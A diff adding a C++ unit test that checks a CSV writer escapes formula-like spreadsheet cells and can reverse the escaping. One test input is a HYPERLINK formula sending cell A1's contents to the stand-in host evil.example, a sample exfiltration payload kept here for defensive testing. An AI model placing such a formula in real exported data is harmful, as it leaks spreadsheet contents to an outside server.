@@ -21,6 +21,34 @@ TEST(CsvFieldsTest, QuotesWhereNeeded) {
   for (const auto& [text, field] : cases) EXPECT_EQ(CsvField(text), field);
 }
 
+// Each text and the cell it is written as, worked by hand from the rule: a
+// mark before a text that is no number and starts, after its marks, as a
+// formula does.
+TEST(CsvFieldsTest, ASpreadsheetShowsEveryFormulaAsTextAndTheReaderGetsItBack) {
+  const std::pair<const char*, const char*> cases[] = {
+      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+       "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
+      {"+Team", "'+Team"},
+      {"-Team", "'-Team"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tTab", "'\tTab"},
+      {"\rReturn", "'\rReturn"},
+      {"-", "'-"},
+      {"'=marked", "''=marked"},  // a mark of its own is kept
+      {"''@twice", "'''@twice"},
+      {"-3.7", "-3.7"},  // numbers are as they were
+      {"+12e3", "+12e3"},
+      {"'plain", "'plain"},
+      {"'", "'"},
+      {"Anna-Maria", "Anna-Maria"},
+      {"", ""},
+  };
+  for (const auto& [text, cell] : cases) {
+    EXPECT_EQ(SpreadsheetText(text), cell) << text;
+    EXPECT_EQ(SpreadsheetCellText(cell), text) << cell;
+  }
+}
+
 TEST(CsvFieldsTest, TwentyOneSignificantDigits) {
   // The extended reals nearest to 0.1 and 1/3, and 2^64 (exact), by hand:
   // 0.1 is 0xCCCCCCCCCCCCCCCD / 2^67 = 0.1000000000000000000013553...
